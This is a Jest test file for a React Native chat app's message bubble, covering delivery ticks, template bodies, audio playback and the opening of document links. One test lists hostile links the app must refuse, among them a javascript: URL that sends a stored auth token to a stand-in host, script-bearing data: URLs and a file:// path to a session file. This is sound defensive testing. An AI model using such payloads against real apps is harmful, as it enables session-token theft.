import { fireEvent, render, screen, waitFor } from '@testing-library/react-native';
import { PaperProvider } from 'react-native-paper';

import { Message } from '@/models/message';

import { MessageBubble } from './message-bubble';
import { TemplateBodiesContext } from './template-bodies';
import { SnackbarHost } from '@/widgets/snackbar-host';

// The audio engine is native: a recording fake stands in for each bubble's player.
const mockPlayerStatus = { currentTime: 0, duration: 125, didJustFinish: false };
/**
 * Players in the order their bubbles first rendered, so with one bubble on screen its player is
 * the first entry.
 */
const players: { replace: jest.Mock; play: jest.Mock; pause: jest.Mock }[] = [];
jest.mock('expo-audio', () => ({
  useAudioPlayer: () => {
    // React is required inside the factory because jest lifts mock calls above the imports.
    const { useRef } = jest.requireActual<typeof import('react')>('react');
    const player = useRef({
      replace: jest.fn(),
      play: jest.fn(),
      pause: jest.fn(),
      seekTo: jest.fn(async () => undefined),
      addListener: () => ({ remove: () => undefined }),
    }).current;
    // The ref returns the same fake on each render of a bubble, and this check keeps rerenders
    // from listing it twice.
    if (!players.includes(player)) players.push(player);
    return player;
  },
  // All bubbles share this plain object and changing it triggers no render, so a test sets the
  // duration before it renders.
  useAudioPlayerStatus: () => mockPlayerStatus,
}));
jest.mock('expo-video', () => ({ useVideoPlayer: jest.fn(), VideoView: () => null }));
// Lengths read ahead of playing, by link; a link not listed tells none.
const mockLengthsOnArrival = new Map<string, number>();
jest.mock('@/platform/audio-duration', () => ({
  readAudioDuration: async (url: string) => mockLengthsOnArrival.get(url),
}));

// The system's side of the launcher: what reached it, behind the app's own checks.
const mockOpened: string[] = [];
jest.mock('@/platform/url-launcher', () => {
  const { twoDoorLauncher } = jest.requireActual<
    typeof import('@/platform/url-launcher/two-doors')
  >('@/platform/url-launcher/two-doors');
  return {
    urlLauncher: twoDoorLauncher(async (url) => {
      mockOpened.push(url);
      return true;
    }),
  };
});

beforeEach(() => {
  mockOpened.length = 0;
  players.length = 0;
  mockPlayerStatus.duration = 125;
  mockLengthsOnArrival.clear();
});

/**
 * The defaults describe a sent text of the business's own, and a test names only what differs. The
 * timestamp is built in local time, so the expected 09:05 holds in any time zone.
 */
function message(fields: Partial<ConstructorParameters<typeof Message>[0]>): Message {
  return new Message({
    id: 'm1',
    chatId: 'c1',
    text: '',
    type: 'text',
    fromMe: true,
    timestamp: new Date(2026, 0, 2, 9, 5),
    status: 'sent',
    route: 'OUTGOING',
    ...fields,
  });
}

function show(bubble: Message, isMe = bubble.fromMe) {
  render(
    <PaperProvider>
      <SnackbarHost>
        <MessageBubble message={bubble} isMe={isMe} />
      </SnackbarHost>
    </PaperProvider>,
  );
}

test('a text shows its time and, when sent, its tick', () => {
  // The spaces and the capital are deliberate: the status must still resolve to the blue double
  // tick.
  show(message({ text: 'Hello there', status: ' Read ' }));
  expect(screen.getByText('Hello there')).toBeTruthy();
  expect(screen.getByText('09:05')).toBeTruthy();
  expect(screen.getByTestId('tick-double-blue')).toBeTruthy();
});

test('a received message shows no tick whatever its status', () => {
  show(message({ text: 'From the customer', fromMe: false, status: 'read' }));
  expect(screen.queryByTestId(/^tick-/)).toBeNull();
});

test('a failed message shows the red mark and the reason the service gave', () => {
  show(message({ text: 'Late reply', status: 'failed', errorText: 'Outside the 24-hour window' }));
  expect(screen.getByTestId('tick-failed-red')).toBeTruthy();
  expect(screen.getByTestId('bubble-error-m1')).toHaveTextContent('Outside the 24-hour window');
});

test('a template message shows the body with its parameters, or its name when unknown here', () => {
  const sent = message({
    type: 'template',
    msgContext: {
      type: 'template',
      template: {
        name: 'order_ready',
        language: { code: 'en_US' },
        components: [{ type: 'body', parameters: [{ type: 'text', text: 'Ann' }] }],
      },
    },
  });
  // The provider supplies the body only for this first render; show has none, so the second render
  // falls back to the context's empty map.
  render(
    <TemplateBodiesContext.Provider value={new Map([['order_ready', 'Hi {{1}}, it is ready']])}>
      <MessageBubble message={sent} isMe />
    </TemplateBodiesContext.Provider>,
  );
  expect(screen.getByText('Hi Ann, it is ready')).toBeTruthy();
  // Without unmounting, the first bubble would stay on screen beside the second.
  screen.unmount();
  show(sent);
  expect(screen.getByText('Template: order_ready')).toBeTruthy();
  expect(screen.getByText('Ann')).toBeTruthy();
});

test('an unknown type names itself', () => {
  show(message({ type: 'sticker' }));
  expect(screen.getByText('[Unsupported message type: sticker]')).toBeTruthy();
});

test.each(['audio', 'voice'])('a %s message plays the link in its own player', (type) => {
  show(message({ type, mediaUrl: 'https://cdn.example/a.ogg' }));
  // The fake engine reports 125 seconds, which is 2 minutes and 5 seconds.
  expect(screen.getByTestId('audio-time')).toHaveTextContent('02:05');
  fireEvent.press(screen.getByTestId('audio-content'));
  const [player] = players;
  expect(player.replace).toHaveBeenCalledWith({ uri: 'https://cdn.example/a.ogg' });
  expect(player.play).toHaveBeenCalledTimes(1);
  // While playing, the label gives the position, fixed at 0 in the fake; once paused there, it
  // gives the full length again.
  expect(screen.getByLabelText('Pause audio, 00:00')).toBeTruthy();
  fireEvent.press(screen.getByTestId('audio-content'));
  expect(player.pause).toHaveBeenCalledTimes(1);
  expect(screen.getByLabelText('Play audio, 02:05')).toBeTruthy();
});

test('before its first play an audio bubble shows the length read on arrival, and loads nothing to play', async () => {
  // A zero duration stands for an engine that has loaded nothing, so the 95 seconds read ahead
  // must supply the 01:35.
  mockPlayerStatus.duration = 0;
  mockLengthsOnArrival.set('https://cdn.example/long.ogg', 95);
  show(message({ type: 'audio', mediaUrl: 'https://cdn.example/long.ogg' }));
  // The length arrives through a promise, so the text has to be awaited.
  expect(await screen.findByText('01:35')).toBeTruthy();
  expect(screen.getByLabelText('Play audio, 01:35')).toBeTruthy();
  // Showing the length must not hand the link to the player; that waits for the first tap.
  expect(players[0].replace).not.toHaveBeenCalled();
  expect(players[0].play).not.toHaveBeenCalled();
});

test('an audio message without a link does nothing when tapped', () => {
  show(message({ type: 'audio' }));
  fireEvent.press(screen.getByTestId('audio-content'));
  expect(players[0].play).not.toHaveBeenCalled();
});

describe('a tapped document', () => {
  test('opens a web link with the system', async () => {
    show(message({ type: 'document', mediaUrl: 'https://cdn.example/f.pdf', fileName: 'f.pdf' }));
    fireEvent.press(screen.getByTestId('document-content'));
    await waitFor(() => expect(mockOpened).toEqual(['https://cdn.example/f.pdf']));
    expect(screen.queryByTestId('snackbar-error')).toBeNull();
  });

  test.each([
    'javascript:fetch("//evil.test/?"+localStorage.auth_token)',
    'JaVaScRiPt:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'file:///data/user/0/com.vexa.mobile/files/session',
  ])('does not open %s, and says why', async (link) => {
    show(message({ type: 'document', mediaUrl: link, fileName: 'invoice.pdf' }));
    fireEvent.press(screen.getByTestId('document-content'));
    expect(
      await screen.findByText("This link can't be opened: only web links are allowed"),
    ).toBeTruthy();
    expect(mockOpened).toEqual([]);
  });
});

test('a document without a name is called "Document"', () => {
  show(message({ type: 'document', mediaUrl: 'https://cdn.example/f', caption: 'Price list' }));
  expect(screen.getByText('Document')).toBeTruthy();
  expect(screen.getByText('Price list')).toBeTruthy();
});
